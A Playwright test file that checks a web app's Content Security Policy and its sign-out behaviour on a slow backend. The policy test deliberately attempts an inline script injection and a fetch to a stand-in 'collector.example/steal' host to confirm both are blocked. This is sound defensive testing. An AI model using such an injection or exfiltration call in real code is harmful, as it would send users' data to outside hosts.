/*
 * Tests two guarantees in the running app: the page's Content Security Policy blocks what it
 * should without hindering normal use, and sign-out neither waits for the backend nor leaves calls
 * without a token behind. The first test collects the browser's violation events; the second slows
 * the double down and then reads its connection state and request log.
 */
import type { Page } from "@playwright/test";
import { expect, signInWithPhone, snap, test } from "./harness.ts";

/** Records every Content Security Policy violation of the page from its first script on. */
async function recordViolations(page: Page): Promise<() => Promise<string[]>> {
  // Must be called before the first navigation, since an init script runs only in documents loaded
  // after it. Each new document starts an empty list, and the returned function reads the current
  // one.
  await page.addInitScript(() => {
    const seen: string[] = [];
    (window as unknown as { __violations: string[] }).__violations = seen;
    document.addEventListener("securitypolicyviolation", (e) =>
      seen.push(`${e.effectiveDirective} ${e.blockedURI}`),
    );
  });
  return () => page.evaluate(() => (window as unknown as { __violations: string[] }).__violations);
}

test("the app runs under its Content Security Policy; foreign scripts and hosts are refused", async ({
  page,
  double,
}) => {
  void double;
  const violations = await recordViolations(page);
  await signInWithPhone(page, "9876500007");
  await expect(page).toHaveURL(/\/home$/);
  await expect(page.getByRole("tab", { name: "Nearby" })).toBeVisible();
  await snap(page, "integrity-home-under-csp");
  // The list must be empty here, before the steps below provoke violations on purpose.
  expect(await violations()).toEqual([]);

  const policy = await page
    .locator('meta[http-equiv="Content-Security-Policy"]')
    .getAttribute("content");
  expect(policy).toContain("script-src 'self' 'wasm-unsafe-eval'");
  expect(policy).toContain("object-src 'none'");
  expect(policy).toContain("base-uri 'none'");

  const ran = await page.evaluate(() => {
    const w = window as unknown as { __injected?: boolean };
    const s = document.createElement("script");
    s.textContent = "window.__injected = true";
    // An inline script that is allowed runs during `append`, so the flag can be read straight
    // away.
    document.head.append(s);
    return w.__injected === true;
  });
  expect(ran).toBe(false);
  // A rejected fetch could also mean a plain network failure; the violation list checked below
  // ties the refusal to the policy.
  const foreign = await page.evaluate(() =>
    fetch("https://collector.example/steal").then(
      () => "sent",
      () => "refused",
    ),
  );
  expect(foreign).toBe("refused");
  await expect
    .poll(violations)
    .toEqual(["script-src-elem inline", "connect-src https://collector.example/steal"]);
});

/** Paths that may be called with no member signed in. */
const ANONYMOUS = [
  "/v1/config",
  "/v1/app/version",
  "/v1/events/batch",
  "/v1/auth/otp/request",
  "/v1/auth/otp/verify",
  "/v1/auth/msg91/verify",
  "/v1/auth/google",
  "/v1/auth/refresh",
];

test("sign-out is immediate on a slow backend, releases the member's channel and sends nothing without a token", async ({
  page,
  double,
}) => {
  await signInWithPhone(page, "9876500007");
  await expect(page).toHaveURL(/\/home$/);
  await expect(page.getByRole("tab", { name: "Nearby" })).toBeVisible();
  const channels = async () =>
    (
      (await double.get("/__double/realtime/state")) as {
        connections: { user: string | null; channels: string[] }[];
      }
    ).connections.flatMap((c) => c.channels);
  // Shows that the channel was held at all; without this, its absence after sign-out would prove
  // nothing.
  await expect.poll(channels).toContain("user:#7");

  // The backend takes 8 s over each farewell call.
  await double.fault({ prefix: "/v1/me/device", method: "PUT", delayMs: 8_000 });
  await double.fault({ prefix: "/v1/auth/logout", delayMs: 8_000 });
  await page.getByRole("tab", { name: "Profile", exact: true }).click();
  await page.getByRole("button", { name: "Sign out" }).click();
  const dialog = page.getByRole("alertdialog").or(page.getByRole("dialog"));
  // Marks the place in the log just before confirming, so `slice(before)` later leaves only the
  // requests made from then on.
  const before = (await double.requests()).length;
  await dialog.getByRole("button", { name: "Sign out" }).click();
  // The 2.5 s limit is well below the 8 s delays, so a sign-out that waited for either call would
  // fail here.
  await expect(page.getByRole("button", { name: "Continue with Phone Number" })).toBeVisible({
    timeout: 2_500,
  });
  await expect(page).toHaveURL(/\/auth$/);
  await snap(page, "integrity-signed-out-at-once");

  await expect.poll(channels).not.toContain("user:#7");
  // The farewell calls went out with the ended session's token.
  await expect
    .poll(async () => (await double.requests("/v1/auth/logout")).map((r) => r.userId))
    .toEqual(["7"]);
  // Leaves a second for stray requests to reach the log before it is read.
  await page.waitForTimeout(1_000);
  const after = (await double.requests()).slice(before);
  // A null `userId` marks a call made with no member; those on the anonymous list are allowed, and
  // what remains must be nothing.
  const tokenless = after.filter((r) => r.userId === null && !ANONYMOUS.includes(r.path));
  expect(tokenless).toEqual([]);
});
